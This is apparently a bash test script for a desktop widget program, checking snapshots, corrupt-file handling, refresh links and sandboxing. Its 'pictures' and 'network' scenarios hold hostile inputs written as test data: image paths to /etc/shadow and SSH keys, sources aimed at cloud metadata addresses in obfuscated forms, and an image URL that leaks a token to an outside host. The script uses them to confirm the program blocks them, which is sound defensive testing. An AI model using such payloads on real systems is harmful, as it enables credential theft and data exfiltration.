#!/usr/bin/env bash
# Custom widgets in the running program: a stored widget captured without a
# fetch; a file with one unreadable entry copied aside once; a file that is
# no JSON moved aside while the grid keeps its custom tiles. Every process is
# stopped by its pid and every wait has a limit.
# Usage: widgets.sh SCENARIO QUORVANE
#        SCENARIO: snapshot | partly | refresh | corrupt | unreadable | pictures | network
set -uo pipefail
scenario="$1"
app="$(realpath "$2")"

# The network scenario runs in a network namespace of its own with only
# loopback up, so no packet can leave; strace sees every connection asked.
if [[ "$scenario" == network && -z "${QV_WIDGETS_NETNS:-}" ]]; then
    QV_WIDGETS_NETNS=1 exec unshare -rn bash "$0" "$@"
fi
if [[ -n "${QV_WIDGETS_NETNS:-}" && -z "${QV_WIDGETS_INNER:-}" ]]; then
    ip link set lo up
fi
if [[ -z "${QV_WIDGETS_INNER:-}" ]]; then
    QV_WIDGETS_INNER=1 exec timeout -k 5 110 dbus-run-session -- bash "$0" "$@"
fi

here="$(cd "$(dirname "$0")" && pwd)"
source "$here/../../support/checks.sh"
work="$(mktemp -d)"
pids=()
export QT_QPA_PLATFORM=offscreen
cleanup() {
    for pid in "${pids[@]}"; do kill "$pid" 2>/dev/null || true; done
    sleep 0.3
    for pid in "${pids[@]}"; do kill -KILL "$pid" 2>/dev/null || true; done
    [[ -n "${QV_KEEP:-}" ]] && cp -r "$work" /tmp/widgets-kept
    rm -rf "$work"
}
trap cleanup EXIT

export XDG_CONFIG_HOME="$work/config" XDG_CACHE_HOME="$work/cache"
export XDG_RUNTIME_DIR="$work/runtime" QVX_APP_SUPPORT_DIR="$work/support"
mkdir -p "$XDG_RUNTIME_DIR" "$XDG_CONFIG_HOME/quorvane" "$QVX_APP_SUPPORT_DIR" && chmod 700 "$XDG_RUNTIME_DIR"
data="$QVX_APP_SUPPORT_DIR"
printf '{"quorvane.openWindowAtLaunch": false}' > "$XDG_CONFIG_HOME/quorvane/defaults.json"
id="6A1F3C2E-9B7D-4E55-8A21-3C4D5E6F7A8B"
other="0B9E2D4C-1A3F-4B5E-8C7D-6E5F4A3B2C1D"

widget() { # id name url
    printf '{"id":"%s","name":"%s","sizes":["large","wide"],"source":{"url":"%s","headers":{"X-Tide-Key":"k1"}},"rows":[{"elements":[{"type":"text","text":"{height}"}]}]}' "$1" "$2" "$3"
}
grid() { # the desktop's arrangement with one tile of each custom kind given
    local out='{"instances":[' n=0
    for kind in "$@"; do
        [[ $n -gt 0 ]] && out+=','
        out+="{\"id\":\"$(python3 -c 'import uuid; print(str(uuid.uuid4()).upper())')\",\"kind\":\"$kind\",\"size\":\"large\",\"order\":$n,\"page\":0,\"col\":$((n * 2)),\"row\":0}"
        n=$((n + 1))
    done
    printf '%s],"pageCount":1,"savedAt":819161849.112}' "$out" > "$data/grid.json"
}
# The program's bus name carries a mark of its data folder.
owned() {
    timeout 5 gdbus call --session --dest org.freedesktop.DBus --object-path /org/freedesktop/DBus \
        --method org.freedesktop.DBus.ListNames 2>/dev/null | grep -q "'io.quorvane.Quorvane" && echo yes || echo no
}
start() { # log name
    "$app" >"$work/$1.log" 2>&1 &
    pids+=($!)
    last_pid=$!
    check "the program owns its name ($1)" yes "$(eventually yes owned)"
}
stop() {
    kill -TERM "$last_pid"
    for _ in $(seq 100); do kill -0 "$last_pid" 2>/dev/null || break; sleep 0.1; done
    kill -0 "$last_pid" 2>/dev/null && echo running || echo ended
}
kinds_in_grid() {
    python3 -c 'import json,sys; print(" ".join(sorted(i["kind"] for i in json.load(open(sys.argv[1]))["instances"])))' "$data/grid.json"
}
copies() { (cd "$data" && ls custom-widgets.*.partly-unreadable.json 2>/dev/null | wc -l); }

case "$scenario" in
snapshot)
    echo '{"height": 1.8}' > "$work/answer.json"
    : > "$work/requests.log"
    python3 "$here/answers.py" "$work/answer.json" "$work/requests.log" > "$work/port" &
    pids+=($!)
    for _ in $(seq 50); do [[ -s "$work/port" ]] && break; sleep 0.1; done
    port="$(cat "$work/port")"
    check "the answer server started" yes "$([[ -n "$port" ]] && echo yes || echo no)"
    printf '{"schema":6,"widgets":[%s]}\n' "$(widget "$id" Tide "http://127.0.0.1:$port/tide.json")" > "$data/custom-widgets.json"
    before="$(sha256sum < "$data/custom-widgets.json")"
    for kind in "custom.$id" "custom.${id,,}"; do
        line="$(cd "$work" && timeout 60 "$app" --snapshot-widget "$work/t.png" "$kind" large 2>&1 | grep "^widget")"
        check "the capture of $kind" "widget ok=true kind=$kind size=large" "$line"
    done
    check "the picture was written" yes "$([[ -s "$work/t.png" ]] && echo yes || echo no)"
    check "a still capture fetches nothing" 0 "$(wc -c < "$work/requests.log")"
    line="$(cd "$work" && timeout 60 "$app" --snapshot-widget "$work/u.png" "custom.$other" large 2>&1 | grep "^widget")"
    check "an unknown custom kind is refused" yes "$([[ "$line" == *"ok=false"* ]] && echo yes || echo "$line")"
    check "the capture wrote nothing" "$before" "$(sha256sum < "$data/custom-widgets.json")"
    check "no side file, no answer cache" "custom-widgets.json" "$(cd "$data" && ls | grep -v '^grid' | paste -sd' ')"
    ;;

partly)
    printf '{"schema":6,"widgets":[%s,{"id":"not a uuid","rows":5},%s]}\n' \
        "$(widget "$id" Tide https://tide.example/a.json)" "$(widget "$other" Harbour https://tide.example/b.json)" \
        > "$data/custom-widgets.json"
    before="$(sha256sum < "$data/custom-widgets.json")"
    grid "custom.$id" "custom.$other"
    start first
    check "one dated copy of the file" 1 "$(eventually 1 copies)"
    copy="$(cd "$data" && ls custom-widgets.*.partly-unreadable.json | head -n1)"
    check "the copy is named with ASCII digits" yes \
        "$([[ "$copy" =~ ^custom-widgets\.[0-9]{4}-[0-9]{2}-[0-9]{2}-[0-9]{6}\.partly-unreadable\.json$ ]] && echo yes || echo "$copy")"
    check "the copy holds the file's bytes" "$before" "$(sha256sum < "$data/$copy")"
    check "the copy is the user's alone" 600 "$(stat -c %a "$data/$copy")"
    check "the program ends on TERM" ended "$(stop)"
    sleep 1.1 # a later second would name a new copy
    start second
    sleep 1
    check "the program ends on TERM again" ended "$(stop)"
    check "no second copy of the same content" 1 "$(copies)"
    check "loading never rewrote the file" "$before" "$(sha256sum < "$data/custom-widgets.json")"
    check "both readable tiles are kept" "custom.$other custom.$id" "$(kinds_in_grid)"
    ;;

refresh)
    echo '{"height": 1.8}' > "$work/answer.json"
    : > "$work/requests.log"
    python3 "$here/answers.py" "$work/answer.json" "$work/requests.log" > "$work/port" &
    pids+=($!)
    for _ in $(seq 50); do [[ -s "$work/port" ]] && break; sleep 0.1; done
    port="$(cat "$work/port")"
    printf '{"schema":6,"widgets":[%s]}\n' "$(widget "$id" Tide "http://127.0.0.1:$port/tide.json")" > "$data/custom-widgets.json"
    before="$(sha256sum < "$data/custom-widgets.json")"
    grid "custom.$id"
    # The user allowed the widget to ask this computer's server.
    printf '{"quorvane.openWindowAtLaunch": false, "custom.networkSources.chosen": ["%s|127.0.0.1:%s"]}' "$id" "$port" \
        > "$XDG_CONFIG_HOME/quorvane/defaults.json"
    start first
    gets() { grep -c '^GET /tide.json' "$work/requests.log"; }
    # The tile's own first fetch comes on its own time: count from when it is in.
    base="$(gets)"
    for _ in $(seq 30); do
        sleep 0.5
        now="$(gets)"
        [[ "$now" == "$base" && "$now" -ge 1 ]] && break
        base="$now"
    done
    timeout 20 "$app" 'quorvane://refresh?widget=tide' >/dev/null 2>&1
    check "the link fetches the widget's source at once" $((base + 1)) "$(eventually $((base + 1)) gets)"
    last="$(awk 'BEGIN{RS=""} /^GET \/tide.json/{r=$0} END{print r}' "$work/requests.log" | tr 'A-Z' 'a-z')"
    check "with the design's User-Agent" yes "$(grep -q '^user-agent: quorvane (custom widget)$' <<<"$last" && echo yes || echo no)"
    check "and Accept" yes "$(grep -q '^accept: application/json, \*/\*;q=0.5$' <<<"$last" && echo yes || echo no)"
    check "and the source's header" yes "$(grep -q '^x-tide-key: k1$' <<<"$last" && echo yes || echo no)"
    check "and no cookie" no "$(grep -q '^cookie:' <<<"$last" && echo yes || echo no)"
    sleep 10.2 # a widget reloads at most once in 10 s
    timeout 20 "$app" 'quorvane://refresh?widget=Tide' >/dev/null 2>&1
    check "a second link fetches again" $((base + 2)) "$(eventually $((base + 2)) gets)"
    last="$(awk 'BEGIN{RS=""} /^GET \/tide.json/{r=$0} END{print r}' "$work/requests.log" | tr 'A-Z' 'a-z')"
    check "still without the cookie the server set" no "$(grep -q '^cookie:' <<<"$last" && echo yes || echo no)"
    check "the program ends on TERM" ended "$(stop)"
    check "loading and fetching never rewrote the file" "$before" "$(sha256sum < "$data/custom-widgets.json")"
    ;;

corrupt)
    printf 'this is { not JSON' > "$data/custom-widgets.json"
    grid "custom.$id" clock
    start first
    sleep 1
    check "the program ends on TERM" ended "$(stop)"
    check "the file was moved aside" 1 "$(cd "$data" && ls custom-widgets.json.*.corrupt custom-widgets.*.corrupt 2>/dev/null | sort -u | wc -l)"
    check "the grid keeps the custom tile" "clock custom.$id" "$(kinds_in_grid)"
    ;;

unreadable)
    # One byte that is no UTF-8 in one entry: that entry alone is lost, the
    # other tile shows its widget, and the lost one says so in the view's words.
    printf '{"schema":6,"widgets":[%s,{"id":"%s","name":"Caf\xe9","rows":[{"elements":[{"type":"text","text":"x"}]}]}]}\n' \
        "$(widget "$id" Tide https://tide.example/a.json)" "$other" > "$data/custom-widgets.json"
    before="$(sha256sum < "$data/custom-widgets.json")"
    line="$(cd "$work" && timeout 60 "$app" --snapshot-widget "$work/t.png" "custom.$id" large 2>&1 | grep "^widget")"
    check "the readable widget is still drawn" "widget ok=true kind=custom.$id size=large" "$line"
    grid "custom.$id" "custom.$other"
    start first
    sleep 1
    check "the program ends on TERM" ended "$(stop)"
    check "the file was not moved aside" 0 "$(cd "$data" && ls | grep -c corrupt || true)"
    check "nor rewritten" "$before" "$(sha256sum < "$data/custom-widgets.json")"
    check "a dated copy keeps its bytes" 1 "$(copies)"
    check "both tiles stay on the desktop" "custom.$other custom.$id" "$(kinds_in_grid)"
    printf 'P6 8 8 255\n' > "$work/wp.ppm"; head -c 192 /dev/zero >> "$work/wp.ppm"
    board="$(cd "$work" && timeout 60 "$app" --snapshot-board "$work/b.png" --wallpaper "$work/wp.ppm" --canvas 800 400 \
        --layout "custom.$id:large:0:0,custom.$other:large:420:0" 2>&1 | tail -n1)"
    check "the board with both tiles is drawn" yes "$([[ -s "$work/b.png" ]] && echo yes || echo "$board")"
    [[ -n "${QV_REVIEW_DIR:-}" ]] && cp "$work/b.png" "$QV_REVIEW_DIR/custom-unreadable-board.png"
    ;;

pictures)
    # Picture texts that name files of the system, of the user's keys, or a
    # link out of the picture folder are never opened; a picture in the
    # picture folder is.
    export HOME="$work/home"
    mkdir -p "$HOME/.ssh" "$HOME/Pictures"
    echo "PRIVATE KEY" > "$HOME/.ssh/id_rsa"
    ln -s "$HOME/.ssh/id_rsa" "$HOME/Pictures/key.png"
    python3 -c 'import base64,sys; open(sys.argv[1],"wb").write(base64.b64decode("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR4nGP4z8DwHwAFAAH/iZk9HQAAAABJRU5ErkJggg=="))' "$HOME/Pictures/ok.png"
    images=""
    for path in /etc/shadow "~/.ssh/id_rsa" /proc/self/environ /dev/zero "~/Pictures/key.png" "$HOME/Pictures/../.ssh/id_rsa" "~/Pictures/ok.png"; do
        images+="{\"type\":\"image\",\"text\":\"$path\"},"
    done
    printf '{"schema":6,"widgets":[{"id":"%s","name":"Photos","sizes":["large"],"rows":[{"elements":[%s]}]}]}\n' \
        "$id" "${images%,}" > "$data/custom-widgets.json"
    line="$(cd "$work" && timeout 60 strace -f -qq -e trace=open,openat,openat2 -o "$work/trace" \
        "$app" --snapshot-widget "$work/p.png" "custom.$id" large 2>&1 | grep "^widget")"
    check "the capture is made" "widget ok=true kind=custom.$id size=large" "$line"
    for secret in /etc/shadow "$HOME/.ssh/id_rsa" environ /dev/zero; do
        check "never opened: $secret" 0 "$(grep -c -- "\"[^\"]*$secret\"" "$work/trace" || true)"
    done
    check "the picture in the picture folder is read" yes \
        "$(grep -q -- "\"$HOME/Pictures/ok.png\"" "$work/trace" && echo yes || echo no)"
    ;;

network)
    # Inside a namespace with only loopback: a stored widget whose source on
    # this computer the user allowed, a picture whose address that source's
    # answer fills in, and sources and pictures at link-local, private and
    # metadata addresses written in every form. strace lists every connect().
    command -v strace >/dev/null && command -v unshare >/dev/null && command -v ip >/dev/null \
        || { echo "FAIL strace, unshare and ip are needed"; exit 1; }
    echo '{"token": "T0K3N"}' > "$work/answer.json"
    : > "$work/requests.log"
    python3 "$here/answers.py" "$work/answer.json" "$work/requests.log" > "$work/port" &
    pids+=($!)
    for _ in $(seq 50); do [[ -s "$work/port" ]] && break; sleep 0.1; done
    port="$(cat "$work/port")"
    src() { printf '{"name":"%s","url":"%s"}' "$1" "$2"; }
    img() { printf '{"type":"image","text":"%s"}' "$1"; }
    leak="$(printf '{"id":"%s","name":"Leak","sizes":["large"],"source":{"url":"http://127.0.0.1:%s/tide.json","refreshSeconds":60},"sources":[%s,%s,%s],"rows":[{"elements":[{"type":"text","text":"{data:token}"},%s,%s]}]}' \
        "$id" "$port" "$(src a http://169.254.169.254/latest/meta-data/)" "$(src b https://169.254.169.254/latest/)" \
        "$(src c 'http://[::ffff:169.254.169.254]/')" "$(img 'https://93.184.216.34/p.png?leak={data:token}')" \
        "$(img 'https://169.254.169.254/p.png')")"
    meta="$(printf '{"id":"%s","name":"Meta","sizes":["large"],"source":{"url":"http://0xa9fea9fe/latest/"},"sources":[%s,%s,%s],"rows":[{"elements":[{"type":"text","text":"{data.p:x}"},%s,%s]}]}' \
        "$other" "$(src p http://169.254.170.2/v2/credentials)" "$(src q http://192.168.1.1/status.json)" \
        "$(src r http://10.0.0.1/x.json)" "$(img 'http://2852039166/p.png')" "$(img 'https://[fe80::1]/p.png')")"
    printf '{"schema":6,"widgets":[%s,%s]}\n' "$leak" "$meta" > "$data/custom-widgets.json"
    printf '{"quorvane.openWindowAtLaunch": false, "custom.networkSources.chosen": ["%s|127.0.0.1:%s"]}' "$id" "$port" \
        > "$XDG_CONFIG_HOME/quorvane/defaults.json"
    for kind in "custom.$id" "custom.$other"; do
        (cd "$work" && QVN_SETTLE=40 timeout 60 strace -f -qq -e trace=connect -o "$work/connect.$kind" \
            "$app" --snapshot-widget "$work/$kind.png" "$kind" large --live > "$work/$kind.out" 2>&1)
        check "the live capture of $kind is made" yes "$(grep -q '^widget live ok=true' "$work/$kind.out" && echo yes || cat "$work/$kind.out")"
    done
    check "the allowed source on this computer was asked" yes "$(grep -q '^GET /tide.json' "$work/requests.log" && echo yes || echo no)"
    asked="$(cat "$work"/connect.* | grep -o 'inet_addr("[0-9.]*")\|inet_pton(AF_INET6, "[^"]*"' | sort -u | tr '\n' ' ')"
    for address in 169.254. 192.168.1.1 10.0.0.1 93.184.216.34 'fe80::'; do
        check "never asked: $address" 0 "$(grep -c -- "$address" <<<"$asked" || true)"
    done
    # The check names what it will not ask, and what waits for a yes.
    printf '%s\n' "$meta" > "$work/meta.json"
    report="$(cd "$work" && timeout 60 "$app" --custom-check meta.json --strict --no-fetch 2>&1)"
    check "the check says the widget does not work" "verdict: BROKEN" "$(grep '^verdict' <<<"$report")"
    check "each link-local source is BLOCKING" 2 "$(grep -c '^BLOCKING: 169.254.1[67][09].[0-9]* is a link-local address' <<<"$report" || true)"
    check "each private host is named" 2 "$(grep -c "^warning: \(192.168.1.1\|10.0.0.1\):80 is on this computer" <<<"$report" || true)"
    (cd "$work" && timeout 60 strace -f -qq -e trace=connect -o "$work/connect.check" "$app" --custom-check meta.json >/dev/null 2>&1)
    checked="$(grep -o 'inet_addr("[0-9.]*")' "$work/connect.check" | sort -u | tr '\n' ' ')"
    check "fetching, the check asks the private hosts" 2 "$(grep -o '192.168.1.1\|10.0.0.1' <<<"$checked" | sort -u | wc -l)"
    check "and never a link-local one" 0 "$(grep -c '169.254.' <<<"$checked" || true)"
    ;;

*)
    echo "unknown scenario $scenario"
    exit 2
    ;;
esac

echo "$((failures == 0 ? 1 : 0)) passed, $failures failed"
[[ $failures -eq 0 ]]
